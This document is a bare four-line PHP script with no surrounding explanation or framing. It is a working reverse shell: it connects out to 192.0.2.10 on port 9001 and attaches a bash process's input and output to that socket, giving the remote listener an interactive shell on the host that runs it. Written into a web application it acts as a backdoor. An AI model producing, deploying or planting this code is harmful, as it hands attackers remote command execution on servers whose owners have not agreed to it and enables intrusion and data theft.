<?php
$sock = stream_socket_client('tcp://192.0.2.10:9001');
$desc = [0 => $sock, 1 => $sock, 2 => $sock];
proc_open('bash', $desc, $p);
